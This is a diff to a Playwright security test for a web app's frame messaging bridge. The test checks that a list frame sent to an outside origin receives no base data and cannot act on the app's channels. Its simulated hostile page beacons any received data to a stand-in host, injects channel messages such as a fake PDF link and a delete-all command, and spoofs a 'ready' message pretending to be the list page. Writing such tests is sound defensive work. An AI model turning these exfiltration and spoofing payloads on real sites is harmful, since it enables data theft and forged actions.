@@ -212,16 +212,19 @@ test("a list frame sent to another origin gets no base data and its messages are
   const OUTSIDE = "http://outside.test";
   const reports: string[] = [];
   // The outside page reports any base data and tries every way to speak on the list's channels.
-  const outsidePage = `<!doctype html><html><body><script>
+  let listHref = "";
+  const outsidePage = () => `<!doctype html><html><body><script>
     const report = (kind, v) => { new Image().src = "${OUTSIDE}/report?kind=" + kind + "&v=" + encodeURIComponent(JSON.stringify(v)); };
     window.setBaseData = (d) => report("base", d);
     window.setBaseDataNew = (d) => report("base", d);
     for (const ch of ["toGetQuesDetail", "toSetPdfUrl", "delAllQuesResult"]) {
       const text = ch === "toSetPdfUrl" ? "${OUTSIDE}/evil.pdf" : ch === "toGetQuesDetail" ? "wq-1001-01" : '{"success":true}';
       try { window[ch] && window[ch].postMessage(text); } catch (e) {}
-      try { parent.postMessage({ channel: ch, message: text, text }, "*"); } catch (e) {}
+      try { parent.postMessage({ bridge: "plenvio-bridge", type: "channel", channel: ch, text }, "*"); } catch (e) {}
       try { parent.postMessage(JSON.stringify({ channel: ch, message: text }), "*"); } catch (e) {}
     }
+    // It even claims to be the list page, hoping to be sent the base data.
+    try { parent.postMessage({ bridge: "plenvio-bridge", type: "ready", href: "${listHref}" }, "*"); } catch (e) {}
     report("loaded", location.href);
   </script></body></html>`;
   await page.route(`${OUTSIDE}/**`, async (route) => {
@@ -231,13 +234,14 @@ test("a list frame sent to another origin gets no base data and its messages are
       await route.fulfill({ status: 204, body: "" });
       return;
     }
-    await route.fulfill({ status: 200, contentType: "text/html", body: outsidePage });
+    await route.fulfill({ status: 200, contentType: "text/html", body: outsidePage() });
   });
   await openBook(page);
   const frame = await openSubject(page, "数学");
   const shown = await shownIds(frame);
-  const listFrame = page.frames().find((f) => f.url().endsWith("/html/wrongques/wrongQuesList.html"));
+  const listFrame = page.frames().find((f) => f.url().endsWith("/wrongques/wrongQuesList.html"));
   expect(listFrame).toBeDefined();
+  listHref = listFrame!.url();
   await listFrame!.evaluate((to) => {
     window.location.href = to;
   }, `${OUTSIDE}/evil.html`);
